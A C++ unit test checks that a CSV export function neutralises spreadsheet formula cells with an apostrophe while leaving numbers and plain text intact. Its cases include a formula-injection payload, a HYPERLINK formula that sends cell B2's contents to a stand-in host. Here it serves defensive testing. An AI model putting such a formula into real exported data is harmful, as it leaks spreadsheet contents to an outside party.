#include "util/csv.h"

#include <gtest/gtest.h>

using namespace velmora;

// What a spreadsheet would run as a formula gets an apostrophe; numbers and
// every other text stay as they are; quoting follows.
TEST(Csv, FormulaCellsAreDefusedNumbersNever) {
    const struct {
        const char *text;
        const char *wieNoetig;
        const char *immer;
    } faelle[] = {
        {"=1+1", "'=1+1", "\"'=1+1\""},
        {"=HYPERLINK(\"https://x.example/?d=\"&B2;\"x\")", "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&B2;\"\"x\"\")\"",
         "\"'=HYPERLINK(\"\"https://x.example/?d=\"\"&B2;\"\"x\"\")\""},
        {"+1+1", "'+1+1", "\"'+1+1\""},
        {"-1+1", "'-1+1", "\"'-1+1\""},
        {"@SUMME(A1)", "'@SUMME(A1)", "\"'@SUMME(A1)\""},
        {"\t=1", "'\t=1", "\"'\t=1\""},
        {"\r=1", "\"'\r=1\"", "\"'\r=1\""},
        {"- Sommerfest", "'- Sommerfest", "\"'- Sommerfest\""},
        {"+43 1 234 5678", "'+43 1 234 5678", "\"'+43 1 234 5678\""},
        // numbers as the program writes them: unchanged
        {"-12,50", "-12,50", "\"-12,50\""},
        {"-1.234,56 €", "-1.234,56 €", "\"-1.234,56 €\""},
        {"+3", "+3", "\"+3\""},
        {"-12.5", "-12.5", "\"-12.5\""},
        {"-1.2345e+17", "-1.2345e+17", "\"-1.2345e+17\""},
        {"1250.0", "1250.0", "\"1250.0\""},
        // plain texts
        {"Sepp = Obmann", "Sepp = Obmann", "\"Sepp = Obmann\""},
        {"Mair; \"der Ältere\"", "\"Mair; \"\"der Ältere\"\"\"", "\"Mair; \"\"der Ältere\"\"\""},
        {"", "", "\"\""},
    };
    for (const auto &f : faelle) {
        const QString t = QString::fromUtf8(f.text);
        EXPECT_EQ(csv_feld(t), QString::fromUtf8(f.wieNoetig)) << f.text;
        EXPECT_EQ(csv_feld(t, CsvQuote::Immer), QString::fromUtf8(f.immer)) << f.text;
    }
    EXPECT_EQ(csv_datensatz({"=1+1", "-5", "x"}), "'=1+1;-5;x\r\n");
}
